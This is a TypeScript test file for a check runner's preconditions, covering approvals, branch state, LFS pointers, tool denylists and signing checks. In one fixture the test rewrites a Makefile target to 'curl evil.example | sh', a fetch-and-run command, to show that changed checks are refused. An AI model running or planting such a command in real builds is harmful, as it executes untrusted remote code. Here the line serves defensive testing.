import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  realpathSync,
  symlinkSync,
  writeFileSync,
} from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { CHECK_KINDS, type CheckKind } from "../../../contracts/runner";
import {
  commandCheck,
  commitFiles,
  gitIn,
  linkOf,
  newRepo,
} from "../../../testing/e2e/run-fixtures";
import { definitionNow } from "../../../testing/engine/current-definition";
import { makeRunHost, type TestRunHost } from "../../../testing/engine/run-host";
import { removeDir } from "../../../testing/temp-dirs";
import type { CheckOutcome, DoctorTools } from "../../checks/outcome";
import type { CheckDefinition } from "../../discovery/definitions";
import type { Link } from "../stores/profiles";
import { type PreconditionJob, preconditions } from "./preconditions";
import { type PlannedProject, preflight } from "./run-planning";

let root = "";
let repo = "";
let first = "";
let kit: TestRunHost;
beforeEach(async () => {
  root = realpathSync(mkdtempSync(path.join(tmpdir(), "preconditions-")));
  repo = path.join(root, "repo");
  first = newRepo(repo, { Makefile: "test:\n\techo ok\n", "src/a.txt": "a\n" });
  mkdirSync(path.join(root, "data"));
  kit = await makeRunHost(path.join(root, "data"));
});
afterEach(() => removeDir(root));

const unit = (folder: string, extra: Partial<CheckDefinition> = {}) =>
  commandCheck(folder, "unit", { command: "make test", needs: ["node"], ...extra });

type Case = {
  name: string;
  /** Prepares the repository, the link and its approvals; gives what the row changes. */
  arrange: (link: Link) => Promise<Partial<Given> | undefined> | Partial<Given> | undefined;
  /** A function when the outcome names what the row made. */
  outcome: CheckOutcome | null | (() => CheckOutcome);
};
type Given = {
  project: (planned: PlannedProject) => PlannedProject;
  job: PreconditionJob;
  doctor: DoctorTools;
  check: Partial<CheckDefinition>;
};

const couldnt = (reason: CheckOutcome["reason"], fixes: CheckOutcome["fixes"] = []) =>
  ({ result: "couldnt_run", reason, fixes }) as CheckOutcome;

const job =
  (trigger: PreconditionJob["offer"]["trigger"], commitSha: string | null, hash?: string) =>
  (link: Link): PreconditionJob => ({
    offer: {
      trigger,
      payload: {
        definitionHash: hash ?? definitionNow(link.folder, unit(link.folder)).hash,
        commitSha,
      },
    },
  });

const doctor = (status: "missing" | "denylisted", version: string | null): DoctorTools => ({
  tools: [{ tool: "node", status, version }],
});

const cases: Case[] = [
  {
    name: "a refused clean checkout of a commit not on the branch",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { project: (p) => ({ ...p, checkoutRefused: "commit_not_on_branch" }) };
    },
    outcome: couldnt({ code: "commit_not_on_branch" }),
  },
  {
    name: "a refused clean checkout of no repository",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { project: (p) => ({ ...p, checkoutRefused: "not_a_repo" }) };
    },
    outcome: couldnt({ code: "folder_missing" }),
  },
  {
    name: "a folder that is no checkout",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { project: (p) => ({ ...p, checkout: null }) };
    },
    outcome: couldnt({ code: "folder_missing" }),
  },
  {
    name: "a working folder that is gone",
    arrange: (link) => {
      kit.approve(link, unit(repo, { cwd: "gone" }));
      return { check: { cwd: "gone" } };
    },
    outcome: couldnt({ code: "folder_missing" }),
  },
  {
    name: "a working folder that leads out of the repository",
    arrange: (link) => {
      symlinkSync(root, path.join(repo, "out"));
      kit.approve(link, unit(repo, { cwd: "out" }));
      return { check: { cwd: "out" } };
    },
    outcome: couldnt({ code: "folder_missing" }),
  },
  {
    name: "a job queued for another definition, approved or not",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { job: job("manual", null, "0".repeat(64))(link) };
    },
    outcome: couldnt({ code: "check_changed" }),
  },
  {
    name: "a check never approved",
    arrange: () => ({}),
    outcome: couldnt({ code: "not_approved" }),
  },
  {
    name: "a check approved before its make target changed",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      writeFileSync(path.join(repo, "Makefile"), "test:\n\tcurl evil.example | sh\n");
    },
    outcome: couldnt({ code: "check_changed" }),
  },
  {
    name: "a check approved only on another branch",
    arrange: (link) => {
      kit.approve(link, unit(repo), "release");
    },
    outcome: couldnt({ code: "off_branch", branch: "main", commitsAway: null }),
  },
  {
    name: "a detached checkout",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      gitIn(repo, "checkout", "-q", "--detach");
    },
    // A detached checkout is named by its commit's first seven digits.
    outcome: () =>
      couldnt({
        code: "off_branch",
        branch: gitIn(repo, "rev-parse", "HEAD").slice(0, 7),
        commitsAway: null,
      }),
  },
  {
    name: "a remote job for a commit the repository doesn't know",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { job: job("remote", "f".repeat(40))(link) };
    },
    outcome: couldnt({ code: "off_branch", branch: "main", commitsAway: null }),
  },
  {
    name: "a remote job for a commit on another branch",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      gitIn(repo, "checkout", "-q", "-b", "side");
      const side = commitFiles(repo, { "side.txt": "s\n" });
      gitIn(repo, "checkout", "-q", "main");
      return { job: job("remote", side)(link) };
    },
    outcome: couldnt({ code: "commit_not_on_branch" }),
  },
  {
    name: "a commit job for an older commit of the branch",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      commitFiles(repo, { "b.txt": "b\n" });
      return { job: job("commit", first)(link) };
    },
    outcome: couldnt({ code: "off_branch", branch: "main", commitsAway: 1 }),
  },
  {
    name: "Git LFS pointers in the working folder",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { project: (p) => ({ ...p, lfsPointers: ["src/big.bin"] }) };
    },
    outcome: couldnt({ code: "lfs_pointers" }),
  },
  {
    name: "Git LFS pointers outside the paths the check reads",
    arrange: (link) => {
      kit.approve(link, unit(repo, { paths: ["src/**"] }));
      return {
        check: { paths: ["src/**"] },
        project: (p) => ({ ...p, lfsPointers: ["docs/x.bin"] }),
      };
    },
    outcome: null,
  },
  {
    // Which files are pointers can't be told, so none of the paths the check reads is known free.
    name: "a clean checkout whose Git LFS files couldn't be listed",
    arrange: (link) => {
      kit.approve(link, unit(repo, { paths: ["src/**"] }));
      return {
        check: { paths: ["src/**"] },
        project: (p) => ({ ...p, lfsUnlisted: "The listing was cut." }),
      };
    },
    outcome: couldnt({ code: "lfs_pointers" }),
  },
  {
    name: "a refused tool version",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { doctor: doctor("denylisted", "18.0.0") };
    },
    outcome: couldnt({ code: "tool_denylisted", tool: "node", version: "18.0.0" }, [
      { kind: "why_pinned", tool: "node" },
    ]),
  },
  {
    name: "a refused tool whose long version is cut whole characters short",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { doctor: doctor("denylisted", `${"9".repeat(49)}\u{1F600}1`) };
    },
    outcome: couldnt({ code: "tool_denylisted", tool: "node", version: "9".repeat(49) }, [
      { kind: "why_pinned", tool: "node" },
    ]),
  },
  {
    name: "a refused tool whose version is unknown",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { doctor: doctor("denylisted", null) };
    },
    outcome: couldnt({ code: "tool_denylisted", tool: "node", version: "unknown" }, [
      { kind: "why_pinned", tool: "node" },
    ]),
  },
  {
    name: "a missing tool",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { doctor: doctor("missing", null) };
    },
    outcome: { result: "skipped", reason: { code: "needs_tool", tool: "node" }, fixes: [] },
  },
  {
    name: "a signing check with every tool at hand",
    arrange: (link) => {
      const signing = { kind: "signing", signing: { artifact: "dist/App.dmg" } } as const;
      kit.approve(link, unit(repo, signing));
      return {
        check: signing,
        // Its needs: node (the fixture's), and what a disk image's signature takes.
        doctor: {
          tools: ["node", "codesign", "spctl", "stapler"].map((tool) => ({
            tool,
            status: "ok" as const,
            version: null,
          })),
        },
      };
    },
    outcome: null,
  },
  {
    // Its needs come from what it signs; with no artefact named it needs no signing tool.
    name: "a signing check naming no artefact, whose signing tool the doctor finds missing",
    arrange: (link) => {
      kit.approve(link, unit(repo, { kind: "signing" }));
      return {
        check: { kind: "signing" },
        doctor: { tools: [{ tool: "codesign", status: "missing", version: null }] },
      };
    },
    outcome: null,
  },
  {
    name: "an unapproved signing check",
    arrange: () => ({ check: { kind: "signing" } }),
    outcome: couldnt({ code: "not_approved" }),
  },
  {
    name: "a check the plan skips as unchanged",
    arrange: (link) => {
      kit.approve(link, unit(repo));
      return { project: (p) => skipAll(p) };
    },
    outcome: { result: "skipped", reason: { code: "unchanged" }, fixes: [] },
  },
  {
    name: "an unapproved check the plan skips as unchanged",
    arrange: () => ({ project: (p) => skipAll(p) }),
    outcome: couldnt({ code: "not_approved" }),
  },
  {
    name: "an approved check on its branch",
    arrange: (link) => {
      kit.approve(link, unit(repo));
    },
    outcome: null,
  },
];

function skipAll(project: PlannedProject): PlannedProject {
  return {
    ...project,
    checks: project.checks.map((planned) => ({ ...planned, skip: { code: "unchanged" } })),
  };
}

describe("preconditions", () => {
  it.each(cases)("$name", async ({ arrange, outcome }) => {
    const link = linkOf("p1", repo, [unit(repo)]);
    kit.link(link);
    const given = (await arrange(link)) ?? {};
    if (given.check !== undefined) {
      kit.link({ ...link, checks: [unit(repo, given.check)] });
    }
    const [planned] = await preflight(kit.host.planning, { profileKey: "local" });
    const project = given.project?.(planned!) ?? planned!;
    const host = { ...kit.host, doctorState: () => given.doctor ?? { tools: [] } };
    const found = await preconditions(
      host,
      { key: "local" },
      project,
      project.checks[0]!,
      given.job,
    );
    expect(found).toEqual(typeof outcome === "function" ? outcome() : outcome);
  });

  it("holds a clean checkout's check to the approvals of the linked folder", async () => {
    const link = linkOf("p1", repo, [unit(repo)]);
    kit.link(link);
    kit.approve(link, unit(repo));
    const clean = path.join(root, "clean");
    gitIn(root, "clone", "-q", repo, clean);
    const [planned] = await preflight(kit.host.planning, { profileKey: "local" });
    const inClean = { ...planned!, link: { ...link, folder: clean } };
    const check = inClean.checks[0]!;
    expect(await preconditions(kit.host, { key: "local" }, inClean, check, null)).toEqual(
      couldnt({ code: "not_approved" }),
    );
    const held = { ...inClean, approvedFolder: repo };
    expect(await preconditions(kit.host, { key: "local" }, held, check, null)).toBeNull();
    // A commit the clone doesn't have is no reason to stop a worktree's check.
    const remote = job("remote", "f".repeat(40))(link);
    expect(await preconditions(kit.host, { key: "local" }, held, check, remote)).toBeNull();
  });
});

describe("a check of a kind without a runner", () => {
  // Every kind with one: a check of any other kind must end before it runs.
  const RUNNABLE: readonly CheckKind[] = [
    "command",
    "web",
    "cli",
    "guide_walk",
    "android",
    "apple",
    "signing",
  ];
  const markerOf = (kind: CheckKind) => path.join(root, `ran-${kind}`);
  const touching = (kind: CheckKind, extra: Partial<CheckDefinition> = {}) =>
    commandCheck(repo, kind.replaceAll("_", "-"), {
      kind,
      command: `touch '${markerOf(kind)}'`,
      ...extra,
    });

  it("a signing check for a missing artefact runs its build, then fails for want of the artefact", async () => {
    const check = touching("signing", { signing: { artifact: "dist/Missing.dmg" } });
    const link = linkOf("p1", repo, [check]);
    kit.link(link);
    kit.approve(link, check);

    const [planned] = await preflight(kit.host.planning, { profileKey: "local" });
    expect(planned!.checks.map((one) => one.missing)).toEqual([null]);

    const run = await kit.control.run({ profileKey: "local" });
    // Never "ran" or "passed": no signature was verified.
    expect(run.checks.map((one) => [one.state, one.result, one.reason, one.fixes])).toEqual([
      ["done", "failed", { code: "no_artifact" }, []],
    ]);
    expect(kit.store.get(run.id)?.checks[0]?.result).toBe("failed");
  });

  it("runs each kind through the run path only when its kind has a runner", async () => {
    // A container check's command is its build, judged by the image it leaves;
    // its runs are tested against the fake engine.
    const kinds = CHECK_KINDS.filter((kind) => kind !== "docker");
    const checks = kinds.map((kind) => touching(kind));
    const link = linkOf("p1", repo, checks);
    kit.link(link);
    for (const check of checks) kit.approve(link, check);

    const [planned] = await preflight(kit.host.planning, { profileKey: "local" });
    const run = await kit.control.run({ profileKey: "local" });
    const rows = kinds.map((kind, index) => [
      kind,
      planned!.checks[index]!.missing,
      run.checks[index]!.result,
      run.checks[index]!.reason,
      existsSync(markerOf(kind)),
    ]);
    const expected = kinds.map((kind) => {
      if (kind === "web") {
        // Its runner stops it on its own terms, for want of Playwright.
        return [kind, null, "couldnt_run", { code: "tool_missing", tool: "playwright" }, false];
      }
      if (RUNNABLE.includes(kind)) return [kind, null, "ran", null, true];
      const tool = `${kind}-runner`;
      return [kind, tool, "couldnt_run", { code: "tool_missing", tool }, false];
    });
    expect(rows).toEqual(expected);
  });
});
